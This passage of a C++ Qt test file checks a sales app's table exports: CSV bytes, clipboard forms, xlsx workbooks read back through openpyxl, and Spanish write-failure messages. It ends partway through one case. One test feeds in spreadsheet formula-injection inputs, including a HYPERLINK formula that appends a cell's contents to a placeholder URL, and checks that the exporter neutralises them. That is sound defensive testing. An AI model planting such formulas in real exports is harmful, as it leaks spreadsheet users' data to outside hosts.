// Exported tables without a window: the CSV bytes, the clipboard forms, the
// workbook read back with openpyxl, the target's format and name, and writes
// that fail without leaving anything at the chosen name. A full disk is a
// small tmpfs mounted in a mount namespace of this process alone, which needs
// the right to mount; without it those rows are skipped.
#include "export/table_file.h"
#include "export/table_text.h"
#include "export/xlsx_book.h"
#include "export/zip_parts.h"
#include "screens/charts/logic/weeks_export.h"
#include "screens/home/logic/summary_export.h"
#include "screens/home/logic/summary_model.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLibrary>
#include <QMimeData>
#include <QProcess>
#include <QScopeGuard>
#include <QTemporaryDir>
#include <QTest>

#include <csignal>
#include <functional>
#include <sched.h>
#include <unistd.h>
#include <sys/mount.h>
#include <sys/resource.h>

// Checks what the table exporters produce, without a window: CSV bytes, the tab-separated and HTML
// clipboard forms, and workbooks that table_file::write saves and an external Python script reads
// back as JSON. It also checks the path and format chosen from a typed name and a filter,
// suggested file names, and writes that fail. The helpers at the top build summary and weekly
// ExportTable values from datos rows and datosGraficas weeks. The slots then compare the texts, or
// probe cells of the read-back sheet by zero-based row and column. Slots run in declaration order,
// which the check that the workbook library loads only with the first workbook depends on;
// initTestCase decides once whether private mounts exist, and the tmpfs rows skip without them.
Q_DECLARE_METATYPE(table_file::Format)

namespace {

// Builds one summary row. Both shares default to 50, which is why the expected CSV and clipboard
// lines show 50 in both percentage columns unless a case passes its own shares.
datos fila(const char* concepto, std::optional<double> app, std::optional<double> tradicional,
           std::optional<double> total, std::optional<double> pApp = 50, std::optional<double> pTrad = 50)
{
    return datos{QString::fromUtf8(concepto), app, tradicional, total, pApp, pTrad};
}

// Runs the rows through a SummaryModel and exports it with five fixed filter lines. In the
// workbook these fill rows 0 to 4, a blank row 5 follows and the header lands on row 6, which the
// row indices in the summary workbook slots assume.
ExportTable resumen(const QList<datos>& lista)
{
    SummaryModel modelo(Qt::white, Qt::gray);
    modelo.muestra(lista);
    return tablaResumen(modelo,
                        {{QStringLiteral("Sucursal"), ExportCell::text(QStringLiteral("Centro, Norte"))},
                         {QStringLiteral("Vendedor"), ExportCell::text(QStringLiteral("Todos"))},
                         {QStringLiteral("Clientes"), ExportCell::text(QStringLiteral("Todos"))},
                         {QStringLiteral("Desde"), ExportCell::text(QStringLiteral("8 de diciembre de 2026"))},
                         {QStringLiteral("Hasta"), ExportCell::text(QStringLiteral("15 de diciembre de 2026"))}});
}

// Makes one week that starts at midnight UTC on the given day and ends six days later at midnight,
// so the two dates in the exports span seven days inclusive.
std::shared_ptr<datosGraficas> semana(QDate inicio, double app, double tradicional)
{
    auto s = std::make_shared<datosGraficas>();
    s->fecha_inicio = QDateTime(inicio, QTime(0, 0), Qt::UTC);
    s->fecha_termino = QDateTime(inicio.addDays(6), QTime(0, 0), Qt::UTC);
    s->valor_app = app;
    s->valor_tradicional = tradicional;
    return s;
}

// The summary header as the CSV writer emits it, with CRLF line ends; every expected text in
// csvBytes starts with it.
const QString kHeader = QStringLiteral("Concepto,App,% App,Tradicional,% Tradicional,Total\r\n");

// Looks for the writer library's name among the mappings this process has loaded. initTestCase
// expects it absent, and the first workbook written expects it present.
bool xlsxWriterMapped()
{
    QFile maps(QStringLiteral("/proc/self/maps"));
    return maps.open(QIODevice::ReadOnly) && maps.readAll().contains("libxlsxwriter");
}

// The workbook's first sheet as Debian's openpyxl reads it (the system's
// Python, where python3-openpyxl installs), or nothing when it cannot.
QJsonObject readBack(const QString& path)
{
    // Runs the read-back script with the system Python. A run that takes over 30 seconds or exits
    // non-zero returns an empty object, which the callers' isEmpty checks then fail on.
    QProcess python;
    python.start(QStringLiteral("/usr/bin/python3"), {QStringLiteral(READ_XLSX_SCRIPT), path});
    if (!python.waitForFinished(30000) || python.exitCode() != 0) {
        qWarning("read_xlsx.py failed: %s", python.readAllStandardError().constData());
        return {};
    }
    // The script prints a JSON object whose sheets array must hold exactly one sheet; any other
    // count also gives an empty object.
    const QJsonArray sheets
        = QJsonDocument::fromJson(python.readAllStandardOutput())[QStringLiteral("sheets")].toArray();
    return sheets.size() == 1 ? sheets.first().toObject() : QJsonObject();
}

// Returns the cell at a zero-based row and column, or an empty object when either index falls
// outside the sheet. A missing cell then fails its comparison instead of reading past the array.
QJsonObject cell(const QJsonObject& sheet, int row, int column)
{
    const QJsonArray rows = sheet[QStringLiteral("rows")].toArray();
    const QJsonArray cells = row < rows.size() ? rows.at(row).toArray() : QJsonArray();
    return column < cells.size() ? cells.at(column).toObject() : QJsonObject();
}

// Makes count rows in which App grows by 1234.5678, Tradicional falls by one and Total grows by
// 3.25 per row; row 0 is all zeros. It is used where only the table's size matters.
QList<datos> filas(int count)
{
    QList<datos> lista;
    for (int i = 0; i < count; ++i)
        lista << fila("Concepto de prueba", 1234.5678 * i, -i, i * 3.25);
    return lista;
}

// True when every byte is below 0x80, that is, plain ASCII.
bool isAscii(const QByteArray& text)
{
    return std::all_of(text.cbegin(), text.cend(), [](char c) { return static_cast<unsigned char>(c) < 0x80; });
}

// The paths the workbook module was given, and the module's own writer behind them.
QList<QByteArray> pathsGiven;
// Set by workbookPathsAreAscii from the loaded module before recordingWriter runs; recordingWriter
// calls it without a null check.
xlsx_book::WriteFunction moduleWriter = nullptr;

// Takes the place of the module's writer: it records the target path and the scratch folder, in
// that order, then forwards all four arguments to the real writer and returns its result.
bool recordingWriter(const ExportTable* table, const char* path, const char* scratchFolder, QString* error)
{
    pathsGiven << QByteArray(path) << QByteArray(scratchFolder);
    return moduleWriter(table, path, scratchFolder, error);
}

// Files left in a folder, hidden ones included.
QStringList entries(const QString& folder)
{
    // QDir lists entries sorted by name by default, so the expected lists in the write-failure
    // slots are in that order.
    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
}

} // namespace

// Each private slot runs as one test, in the order declared; a slot with a _data partner runs once
// per row of that table.
class TableExportTest : public QObject {
    Q_OBJECT
private slots:
    // Needs the shared temporary folder, then checks that nothing has loaded the workbook writer
    // yet. It also tries to enter a mount namespace of its own and make every mount private, so
    // the tmpfs mounts below never reach the rest of the system. Both calls need the right to
    // mount; if either fails, privateMounts_ stays false and the mount rows skip.
    void initTestCase()
    {
        QVERIFY(dir_.isValid());
        // Starting never loads the workbook writer: only the first workbook does.
        QVERIFY(!xlsxWriterMapped());
        // This process alone sees the mounts made below.
        privateMounts_ = unshare(CLONE_NEWNS) == 0 && mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) == 0;
    }

    void csvBytes_data()
    {
        // Leading and trailing spaces are trimmed. A field with a comma or a quote is quoted, with
        // inner quotes doubled. Numbers keep their full value rather than the screen text, so 1e20
        // is written out in digits. A missing value leaves an empty field, a line break forces
        // quotes, and no rows leaves only the header.
        QTest::addColumn<QList<datos>>("lista");
        QTest::addColumn<QString>("expected");
        QTest::newRow("comma, quotes and accents")
            << QList<datos>{fila(" Pan, \"dulce\" y café ", 1234567.5, -2.5, 1234565, 45.678, 54.322)}
            << kHeader + QStringLiteral("\"Pan, \"\"dulce\"\" y café\",1234567.5,45.678,-2.5,54.322,1234565\r\n");
        QTest::newRow("negative and full precision")
            << QList<datos>{fila("Devoluciones", -0.1, 123456789.12345679, 1e20)}
            << kHeader + QStringLiteral("Devoluciones,-0.1,50,123456789.12345679,50,100000000000000000000\r\n");
        QTest::newRow("missing value is an empty field") << QList<datos>{fila("Sin total", 1, 2, std::nullopt)}
                                                         << kHeader + QStringLiteral("Sin total,1,50,2,50,\r\n");
        QTest::newRow("line break inside a concept") << QList<datos>{fila("Dos\nlíneas", 1, 2, 3)}
                                                     << kHeader + QStringLiteral("\"Dos\nlíneas\",1,50,2,50,3\r\n");
        QTest::newRow("empty summary") << QList<datos>{} << kHeader;
    }
    void csvBytes()
    {
        QFETCH(QList<datos>, lista);
        QFETCH(QString, expected);
        // The bytes begin with a three-byte prefix, checked just below; mid(3) drops it so that
        // the rest compares as text.
        const QByteArray bytes = table_text::csv(resumen(lista));
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        QCOMPARE(QString::fromUtf8(bytes.mid(3)), expected);
    }

    // A text that a spreadsheet would read as a formula stays a text in CSV
    // and on the clipboard; numbers, negative ones included, stay numbers.
    void formulaTextsStayTexts_data()
    {
        // csvField is what the CSV holds for the concept, and pasted is what the tab-separated
        // text holds. A concept opening with =, +, -, @, a tab or a carriage return gets an
        // apostrophe in front. The CSV quotes it only when it holds quotes or a carriage return.
        // The pasted form turns a tab or carriage return into a space, since either would split
        // the line. The same signs inside the text change nothing.
        QTest::addColumn<QString>("concepto");
        QTest::addColumn<QString>("csvField");
        QTest::addColumn<QString>("pasted");
        QTest::newRow("equals") << "=HYPERLINK(\"http://x?\"&A1,\"clic\")"
                                << "\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"clic\"\")\""
                                << "'=HYPERLINK(\"http://x?\"&A1,\"clic\")";
        QTest::newRow("plus") << "+1"
                              << "'+1"
                              << "'+1";
        QTest::newRow("minus") << "-2+3"
                               << "'-2+3"
                               << "'-2+3";
        QTest::newRow("at") << "@SUM(A1)"
                            << "'@SUM(A1)"
                            << "'@SUM(A1)";
        QTest::newRow("tab") << "\tx"
                             << "'\tx"
                             << "' x";
        QTest::newRow("carriage return") << "\rx"
                                         << "\"'\rx\""
                                         << "' x";
        QTest::newRow("inside, not first") << "Pan=dulce"
                                           << "Pan=dulce"
                                           << "Pan=dulce";
        QTest::newRow("plain") << "Venta"
                               << "Venta"
                               << "Venta";
    }
    void formulaTextsStayTexts()
    {
        QFETCH(QString, concepto);
        QFETCH(QString, csvField);
        QFETCH(QString, pasted);
        // A two-column table with no filter lines: the concept as text, then -2.5 with the screen
        // text -2.50. The CSV must give the raw -2.5 and the pasted text -2.50, both without an
        // apostrophe, so only texts get the prefix.
        const ExportTable table{QStringLiteral("Resumen"),
                                {},
                                {QStringLiteral("Concepto"), QStringLiteral("App")},
                                {{ExportCell::text(concepto), ExportCell::value(-2.5, QStringLiteral("-2.50"), {})}}};
        QCOMPARE(QString::fromUtf8(table_text::csv(table).mid(3)),
                 QStringLiteral("Concepto,App\r\n") + csvField + QStringLiteral(",-2.5\r\n"));
        QCOMPARE(table_text::tabSeparated(table),
                 QStringLiteral("Concepto\tApp\n") + pasted + QStringLiteral("\t-2.50\n"));
    }

    void csvOfWeeksHasIsoDates()
    {
        // A table of one week, with no filter lines and no last-year data. The CSV gives both
        // dates in ISO form and the values at full precision.
        const ExportTable table = tablaSemanas({semana(QDate(2024, 1, 7), 1000.5, -3)}, {});
        QCOMPARE(QString::fromUtf8(table_text::csv(table).mid(3)),
                 QStringLiteral("F. Inicio,F. Término,Aplicación,Tradicional\r\n2024-01-07,2024-01-13,1000.5,-3\r\n"));
    }

    void clipboardFormsShowScreenTexts()
    {
        // The concept holds a tab and HTML specials. The shares 45.678 and 45 show how the screen
        // text rounds.
        const ExportTable table = resumen({fila("Pan\t<dulce> & café", 1234567.5, -2.5, 1234565, 45.678, 45)});
        // The tab-separated form uses the screen texts: 1234567.5 becomes 1,234,568, -2.5 becomes
        // -3 and 45.678 becomes 45.68, and the concept's tab becomes a space.
        QCOMPARE(table_text::tabSeparated(table),
                 QStringLiteral("Concepto\tApp\t% App\tTradicional\t% Tradicional\tTotal\n"
                                "Pan <dulce> & café\t1,234,568\t45.68\t-3\t45\t1,234,565\n"));
        // The HTML form keeps the tab and escapes <, > and &. The filter lines appear only in its
        // caption, joined by <br>, and the plain text has none of them.
        std::unique_ptr<QMimeData> data(table_text::mimeData(table));
        QVERIFY(data->hasText() && data->hasHtml());
        QVERIFY(data->html().contains(QStringLiteral("<th>% Tradicional</th>")));
        QVERIFY(data->html().contains(QStringLiteral("<td>Pan\t&lt;dulce&gt; &amp; café</td>")));
        QVERIFY(data->html().contains(QStringLiteral(">1,234,568</td>")));
        // The lines above the table head the HTML as its caption, escaped.
        QVERIFY2(data->html().contains(QStringLiteral("<caption style=\"text-align:left\">Sucursal: Centro, Norte<br>"
                                                      "Vendedor: Todos<br>Clientes: Todos<br>Desde: 8 de diciembre de "
                                                      "2026<br>Hasta: 15 de diciembre de 2026</caption>")),
                 qPrintable(data->html()));
        QVERIFY(!data->text().contains(QStringLiteral("Sucursal")));

        // On the clipboard, week dates take the short screen form and values take two decimals, so
        // 0 reads 0.00.
        const ExportTable weeks = tablaSemanas({semana(QDate(2024, 1, 7), 1000.5, 0)}, {});
        QCOMPARE(table_text::tabSeparated(weeks).split(u'\n')[1],
                 QStringLiteral("7 ene 24\t13 ene 24\t1,000.50\t0.00"));
    }

    void summaryWorkbookReadsBack()
    {
        // One awkward concept plus six rows with App 1000.25 × i for i = 1 to 6. In the sheet they
        // fill rows 7 to 13, after five filter rows, a blank row 5 and the header on row 6.
        QList<datos> lista;
        lista << fila(" Pan, \"dulce\" y café ", 1234567.5, -2.5, 1234565, 45.678, 54.322);
        for (int i = 1; i < 7; ++i)
            lista << fila("C", 1000.25 * i, 10, 20);
        const QString path = dir_.filePath(QStringLiteral("resumen.xlsx"));
        QVERIFY(!table_file::write(resumen(lista), {path, table_file::Format::Xlsx}));
        // Writing the first workbook is what loads the writer library.
        QVERIFY(xlsxWriterMapped());

        const QJsonObject sheet = readBack(path);
        QVERIFY(!sheet.isEmpty());
        QCOMPARE(sheet[QStringLiteral("name")].toString(), QStringLiteral("Resumen"));
        // The filters, an empty line, the header in bold, frozen under it.
        const char* labels[] = {"Sucursal", "Vendedor", "Clientes", "Desde", "Hasta"};
        for (int r = 0; r < 5; ++r) {
            QCOMPARE(cell(sheet, r, 0)[QStringLiteral("value")].toString(), QString::fromUtf8(labels[r]));
            QVERIFY(cell(sheet, r, 0)[QStringLiteral("bold")].toBool());
        }
        QCOMPARE(cell(sheet, 0, 1)[QStringLiteral("value")].toString(), QStringLiteral("Centro, Norte"));
        QCOMPARE(cell(sheet, 4, 1)[QStringLiteral("value")].toString(), QStringLiteral("15 de diciembre de 2026"));
        QCOMPARE(cell(sheet, 6, 2)[QStringLiteral("value")].toString(), QStringLiteral("% App"));
        QVERIFY(cell(sheet, 6, 5)[QStringLiteral("bold")].toBool());
        // A8 freezes the first seven rows (filters, blank and header), counted in the
        // spreadsheet's one-based rows.
        QCOMPARE(sheet[QStringLiteral("freeze")].toString(), QStringLiteral("A8"));

        // Values are numbers with the formats of their rows.
        QCOMPARE(cell(sheet, 7, 0)[QStringLiteral("value")].toString(), QStringLiteral("Pan, \"dulce\" y café"));
        QCOMPARE(cell(sheet, 7, 1)[QStringLiteral("type")].toString(), QStringLiteral("n"));
        QCOMPARE(cell(sheet, 7, 1)[QStringLiteral("value")].toDouble(), 1234567.5);
        QCOMPARE(cell(sheet, 7, 1)[QStringLiteral("format")].toString(), QStringLiteral("#,##0"));
        QCOMPARE(cell(sheet, 7, 2)[QStringLiteral("value")].toDouble(), 45.678);
        QCOMPARE(cell(sheet, 7, 2)[QStringLiteral("format")].toString(), QStringLiteral("#,##0.00"));
        QCOMPARE(cell(sheet, 7, 3)[QStringLiteral("value")].toDouble(), -2.5);
        // Row 10 is i = 3 and row 12 is i = 5, so App there is 1000.25 × 5 = 5001.25. Each row's
        // cells carry the format the model gives that row, which is why the two formats differ.
        QCOMPARE(cell(sheet, 10, 1)[QStringLiteral("format")].toString(), QStringLiteral("$ #,##0"));
        QCOMPARE(cell(sheet, 12, 1)[QStringLiteral("format")].toString(), QStringLiteral("#,##0.00"));
        QCOMPARE(cell(sheet, 12, 1)[QStringLiteral("value")].toDouble(), 5001.25);
        QCOMPARE(sheet[QStringLiteral("rows")].toArray().size(), 14); // no separator row
        // The concept column is as wide as its longest text, and more.
        QVERIFY(sheet[QStringLiteral("widths")].toObject()[QStringLiteral("A")].toDouble() >= 20);
    }

    // While comparing: the earlier figures, the total's change as a number a sheet can
    // sort (a concept new in the period is the text "nuevo"), the shares' changes in points.
    void comparedSummary()
    {
        // The earlier period has no "Nuevo", so that row compares against zeros. The earlier rows
        // are built without shares, so they use 50 and 50.
        const QList<datos> lista{fila("Pedidos", 60, 52, 112, 53.57, 46.43), fila("Nuevo", 5, 0, 5, 100, 0),
                                 fila("Pérdida", -20, -30, -50, 40, 60)};
        const QList<datos> antes{fila("Pedidos", 50, 50, 100), fila("Pérdida", -50, -50, -100)};
        SummaryModel modelo(Qt::white, Qt::gray);
        modelo.muestra(lista, Comparado{antes, QStringLiteral("Periodo anterior")});
        // With one filter line, the workbook header sits on row 2, after that line and a blank
        // row.
        ExportTable table = tablaResumen(
            modelo, {{QStringLiteral("Desde anterior"), ExportCell::text(QStringLiteral("30 de noviembre de 2026"))}});
        QCOMPARE(table.headers.mid(6),
                 QStringList({"App anterior", "Tradicional anterior", "Total anterior", "Cambio", "Cambio % App",
                              "Cambio % Tradicional"}));
        // Pedidos: total 112 against 100 is ▲ 12.0 %, and its App share 53.57 against 50 is +3.6
        // pp. Pérdida: total -50 against -100 rises by 50 out of 100, giving ▲ 50.0 %, and its App
        // share 40 against 50 is -10.0 pp. Nuevo has no earlier total, so its change reads nuevo,
        // and its App share 100 against 0 is +100.0 pp.
        QCOMPARE(table_text::tabSeparated(table).split(u'\n').mid(1, 3),
                 QStringList({"Pedidos\t60\t53.57\t52\t46.43\t112\t50\t50\t100\t▲ 12.0 %\t+3.6 pp\t-3.6 pp",
                              "Nuevo\t5\t100\t0\t0\t5\t0\t0\t0\tnuevo\t+100.0 pp\t0.0 pp",
                              "Pérdida\t-20\t40\t-30\t60\t-50\t-50\t-50\t-100\t▲ 50.0 %\t-10.0 pp\t+10.0 pp"}));
        // The CSV writes the change as the bare number 12 and the points as 3.6 and -3.6, without
        // arrows or units.
        QCOMPARE(QString::fromUtf8(table_text::csv(table)).split(QStringLiteral("\r\n"))[1],
                 QStringLiteral("Pedidos,60,53.57,52,46.43,112,50,50,100,12,3.6,-3.6"));

        const QString path = dir_.filePath(QStringLiteral("comparado.xlsx"));
        QVERIFY(!table_file::write(table, {path, table_file::Format::Xlsx}));
        const QJsonObject sheet = readBack(path);
        QVERIFY(!sheet.isEmpty());
        QCOMPARE(cell(sheet, 0, 0)[QStringLiteral("value")].toString(), QStringLiteral("Desde anterior"));
        const int header = 2;
        QCOMPARE(cell(sheet, header, 9)[QStringLiteral("value")].toString(), QStringLiteral("Cambio"));
        const QJsonObject cambio = cell(sheet, header + 1, 9);
        QCOMPARE(cambio[QStringLiteral("type")].toString(), QStringLiteral("n"));
        QCOMPARE(cambio[QStringLiteral("value")].toDouble(), 12.0);
        // A three-part number format (rising, falling, = for zero) adds the arrow only when the
        // cell is shown. The cell therefore sorts as 12 while it reads ▲ 12.0 %.
        QCOMPARE(cambio[QStringLiteral("format")].toString(), QStringLiteral("\"▲ \"0.0\" %\";\"▼ \"0.0\" %\";\"=\""));
        QCOMPARE(cell(sheet, header + 2, 9)[QStringLiteral("value")].toString(), QStringLiteral("nuevo"));
        QCOMPARE(cell(sheet, header + 1, 8)[QStringLiteral("value")].toDouble(), 100.0);
        QCOMPARE(cell(sheet, header + 1, 8)[QStringLiteral("format")].toString(), QStringLiteral("#,##0"));
        // Row header + 3 is Pérdida, and column 11 is Cambio % Tradicional: 60 against 50 gives
        // 10.
        QCOMPARE(cell(sheet, header + 3, 11)[QStringLiteral("value")].toDouble(), 10.0);
    }

    void emptySummaryWorkbook()
    {
        // With no rows, the sheet keeps only the five filter rows, the blank row and the header.
        const QString path = dir_.filePath(QStringLiteral("vacio.xlsx"));
        QVERIFY(!table_file::write(resumen({}), {path, table_file::Format::Xlsx}));
        const QJsonObject sheet = readBack(path);
        QVERIFY(!sheet.isEmpty());
        QCOMPARE(sheet[QStringLiteral("rows")].toArray().size(), 7); // the filters, a blank line, the header
        QCOMPARE(cell(sheet, 6, 0)[QStringLiteral("value")].toString(), QStringLiteral("Concepto"));

        // The check that keeps a damaged book from being saved.
        QFile file(path);
        QVERIFY(file.open(QIODevice::ReadOnly));
        const QByteArray book = file.readAll();
        // The whole book passes. The same book without its last 30 bytes must be caught, and so
        // must bytes that only begin like a zip archive.
        QVERIFY(!zip_parts::incompleteWorkbook(book));
        QVERIFY(zip_parts::incompleteWorkbook(book.left(book.size() - 30)));
        QVERIFY(zip_parts::incompleteWorkbook(QByteArray("PK not a zip")));
    }

    void weeksWorkbookHasRealDates()
    {
        // Two filter rows, one of them a real date cell, put the header on row 3 and the weeks on
        // rows 4 and 5. The weeks are passed later week first.
        const ExportTable table
            = tablaSemanas({semana(QDate(2024, 1, 14), 200, 20), semana(QDate(2024, 1, 7), -100.125, 30)},
                           {{QStringLiteral("Concepto"), ExportCell::text(QStringLiteral("Venta"))},
                            {QStringLiteral("Desde"), celdaFecha(QDateTime(QDate(2024, 1, 7), QTime(0, 0), Qt::UTC))}});
        const QString path = dir_.filePath(QStringLiteral("semanas.xlsx"));
        QVERIFY(!table_file::write(table, {path, table_file::Format::Xlsx}));
        const QJsonObject sheet = readBack(path);
        QVERIFY(!sheet.isEmpty());
        QCOMPARE(sheet[QStringLiteral("name")].toString(), QStringLiteral("Semanas"));
        // The date filter reads back as an ISO date, so it is stored as a date and not as text.
        QCOMPARE(cell(sheet, 1, 1)[QStringLiteral("value")].toString(), QStringLiteral("2024-01-07"));
        QCOMPARE(cell(sheet, 3, 1)[QStringLiteral("value")].toString(), QStringLiteral("F. Término"));
        // The weeks in the given order, not sorted again.
        QCOMPARE(cell(sheet, 4, 0)[QStringLiteral("value")].toString(), QStringLiteral("2024-01-14"));
        // Week dates are date cells with a day-month-year format, and values are numbers with two
        // decimals.
        QCOMPARE(cell(sheet, 4, 0)[QStringLiteral("format")].toString(), QStringLiteral("d mmm yyyy"));
        QCOMPARE(cell(sheet, 5, 1)[QStringLiteral("value")].toString(), QStringLiteral("2024-01-13"));
        QCOMPARE(cell(sheet, 5, 2)[QStringLiteral("value")].toDouble(), -100.125);
        QCOMPARE(cell(sheet, 5, 2)[QStringLiteral("format")].toString(), QStringLiteral("#,##0.00"));
    }

    // Last year's columns in the weeks workbook: the change a number formatted as
    // it reads, as the summary's is ("nuevo" and the week still running stay text);
    // a concept that does not add up compares each channel apart, never their sum.
    void weeksWorkbookLastYear_data()
    {
        // With suma true, the change compares the sum of both channels. With suma false, each
        // channel gets its own last-year column and change.
        QTest::addColumn<bool>("suma");
        QTest::addColumn<QStringList>("headers");   // from the fifth column on
        QTest::addColumn<QStringList>("rows");      // tab-separated, from the fifth column on
        // Averaged case: App 1200 against 1529.79 falls by 329.79, which is ▼ 21.6 %. Tradicional
        // 1238.9 against 1469.71 falls by 230.81, which is ▼ 15.7 %. Column 5 holds the App
        // change.
        QTest::addColumn<QList<double>>("changes"); // the change cells' numbers, week by week, NaN for text
        // NaN marks a change cell that must read back as text.
        const double text = qQNaN();
        // Summed case: 1200 + 1238.9 = 2438.9 against 1200 + 1017.18 = 2217.18 rises by 221.72,
        // which is ▲ 10.0 %.
        QTest::newRow("sum: both channels together")
            << true << QStringList{"Año anterior", "Cambio"}
            << QStringList{"2,217.18\t▲ 10.0 %", "0.00\tnuevo", "2,217.18\ten curso"}
            << QList<double>{10.0, text, text};
        // A ticket of 1,469.71 a year before in "Tradicional" is not 2,999.50 with "Aplicación" added.
        QTest::newRow("average: each channel apart")
            << false
            << QStringList{"Aplicación año anterior", "Cambio Aplicación", "Tradicional año anterior",
                           "Cambio Tradicional"}
            << QStringList{"1,529.79\t▼ 21.6 %\t1,469.71\t▼ 15.7 %", "0.00\tnuevo\t0.00\tnuevo",
                           "1,529.79\ten curso\t1,469.71\ten curso"}
            << QList<double>{-21.6, text, text};
    }
    void weeksWorkbookLastYear()
    {
        QFETCH(bool, suma);
        QFETCH(QStringList, headers);
        QFETCH(QStringList, rows);
        QFETCH(QList<double>, changes);
        // Week by week: compared, compared with a year of nothing in one channel, still running.
        const auto ahora = semana(QDate(2026, 12, 6), 1200, 1238.9);
        const auto antes
            = suma ? semana(QDate(2025, 12, 7), 1200, 1017.18) : semana(QDate(2025, 12, 7), 1529.79, 1469.71);
        const auto sinNada = semana(QDate(2025, 12, 14), 0, 0);
        const auto nueva = semana(QDate(2026, 12, 13), 50, 60);
        const auto enCurso = semana(QDate(2026, 12, 20), 10, 20);
        AnioAnterior anioAnterior;
        anioAnterior.sumaCanales = suma;
        // The callbacks compare addresses against the shared pointers. nueva maps to sinNada,
        // whose zeros give nuevo, and every other week maps to antes. enCurso still shows last
        // year's value, but its change reads en curso.
        anioAnterior.semana = [&](const datosGraficas& s) { return &s == nueva.get() ? sinNada.get() : antes.get(); };
        anioAnterior.enCurso = [&](const datosGraficas& s) { return &s == enCurso.get(); };
        const ExportTable table = tablaSemanas({ahora, nueva, enCurso}, {}, anioAnterior);
        QCOMPARE(table.headers.mid(4), headers);
        const QStringList lines = table_text::tabSeparated(table).split(u'\n').mid(1, 3);
        for (qsizetype r = 0; r < rows.size(); ++r)
            QCOMPARE(lines[r].split(u'\t').mid(4).join(u'\t'), rows[r]);

        const QString path = dir_.filePath(QStringLiteral("semanas-anterior.xlsx"));
        QVERIFY(!table_file::write(table, {path, table_file::Format::Xlsx}));
        const QJsonObject sheet = readBack(path);
        QVERIFY(!sheet.isEmpty());
        // With no filter lines, the header is row 0 and the three weeks follow. Column 5 is the
        // first change column in both cases.
        const int header = 0;
        QCOMPARE(cell(sheet, header, 5)[QStringLiteral("value")].toString(), headers[1]);
        for (qsizetype r = 0; r < changes.size(); ++r) {
            const QJsonObject cambio = cell(sheet, header + 1 + int(r), 5);
            if (qIsNaN(changes[r])) {
                QCOMPARE(cambio[QStringLiteral("type")].toString(), QStringLiteral("s"));
                continue;
            }
            QCOMPARE(cambio[QStringLiteral("type")].toString(), QStringLiteral("n"));
            QCOMPARE(cambio[QStringLiteral("value")].toDouble(), changes[r]);
            QCOMPARE(cambio[QStringLiteral("format")].toString(),
                     QStringLiteral("\"▲ \"0.0\" %\";\"▼ \"0.0\" %\";\"=\""));
        }
    }

    // Printed on Letter, one page wide, the header on every page; across when wider than tall.
    void workbookPrintsOnePageWide_data()
    {
        QTest::addColumn<bool>("weeks");
        QTest::addColumn<QString>("orientation");
        QTest::addColumn<QString>("titleRows");
        // The 12-row summary has five filters and a blank row, so its header is the seventh row in
        // one-based terms, hence $7:$7.
        QTest::newRow("summary: wider than tall") << false << "landscape"
                                                  << "$7:$7";
        // The weeks table has two filters and a blank row, so its header is the fourth row, hence
        // $4:$4. Its 155 rows of three columns make it taller than wide.
        QTest::newRow("155 weeks: taller than wide") << true << "portrait"
                                                     << "$4:$4";
    }
    void workbookPrintsOnePageWide()
    {
        QFETCH(bool, weeks);
        QFETCH(QString, orientation);
        QFETCH(QString, titleRows);
        // When the row asks for weeks, this table is replaced by a three-column table of 155
        // weeks.
        ExportTable table = resumen(filas(12));
        if (weeks) {
            table = ExportTable{QStringLiteral("Semanas"),
                                {{QStringLiteral("Concepto"), ExportCell::text(QStringLiteral("Venta"))},
                                 {QStringLiteral("Desde"), ExportCell::text(QStringLiteral("31 dic 2023"))}},
                                {QStringLiteral("Semana"), QStringLiteral("App"), QStringLiteral("Tradicional")},
                                {}};
            for (int i = 0; i < 155; ++i)
                table.rows.append({ExportCell::text(QString::number(i)), ExportCell::value(1000.0 * i, {}, {}),
                                   ExportCell::value(2000.0 * i, {}, {})});
        }
        const QString path = dir_.filePath(QStringLiteral("pagina.xlsx"));
        QVERIFY(!table_file::write(table, {path, table_file::Format::Xlsx}));
        const QJsonObject page = readBack(path)[QStringLiteral("page")].toObject();
        QCOMPARE(page[QStringLiteral("orientation")].toString(), orientation);
        QCOMPARE(page[QStringLiteral("paper")].toInt(), 1); // Letter
        QVERIFY(page[QStringLiteral("fitToPage")].toBool());
        QCOMPARE(page[QStringLiteral("fitToWidth")].toInt(), 1);
        QCOMPARE(page[QStringLiteral("fitToHeight")].toInt(), 0); // as many pages down as it takes
        QCOMPARE(page[QStringLiteral("titleRows")].toString(), titleRows);
        // scripts/check-xlsx-print prints these through LibreOffice.
        if (const QString keep = qEnvironmentVariable("TALVORO_KEEP_WORKBOOKS"); !keep.isEmpty())
            QFile::copy(path,
                        QDir(keep).filePath(weeks ? QStringLiteral("semanas.xlsx") : QStringLiteral("resumen.xlsx")));
    }

    // The causes a user can act on read as Spanish sentences; the system's own words stay for the console.
    void failureReasonsInSpanish_data()
    {
        // how names the way the target is broken; reason is what userReason must return for the
        // resulting failure.
        QTest::addColumn<QString>("how");
        QTest::addColumn<QString>("reason");
        QTest::newRow("no permission") << "denied"
                                       << "No tienes permiso para guardar en esa carpeta.";
        QTest::newRow("read-only disk") << "readonly"
                                        << "La carpeta es de solo lectura.";
        QTest::newRow("folder gone") << "missing"
                                     << "La carpeta ya no existe.";
        QTest::newRow("a file where the folder was") << "notdir"
                                                     << "La carpeta ya no existe.";
        QTest::newRow("name too long") << "long"
                                       << "El nombre del archivo es demasiado largo.";
    }
    void failureReasonsInSpanish()
    {
        QFETCH(QString, how);
        QFETCH(QString, reason);
        // Every case writes a three-row summary as CSV to a path broken in its own way.
        QTemporaryDir folder;
        QString path;
        // Optional, so that only the read-only case holds a guard. std::function gives the guard a
        // type that can be named before the lambda exists.
        std::optional<QScopeGuard<std::function<void()>>> unmount;
        if (how == u"denied") {
            // A root process ignores file permissions, so a read-only folder would not make it
            // fail.
            if (geteuid() == 0) {
                path = QStringLiteral("/sys/talvoro.csv"); // not even root adds files there
            } else {
                // Read and enter rights only, without write, so creating a file inside fails.
                QVERIFY(QFile::setPermissions(folder.path(), QFileDevice::ReadOwner | QFileDevice::ExeOwner));
                path = folder.filePath(QStringLiteral("x.csv"));
            }
        } else if (how == u"readonly") {
            if (!privateMounts_)
                QSKIP("no right to mount a file system");
            // Mounts a read-only 64 KiB tmpfs over the folder; the guard unmounts it lazily when
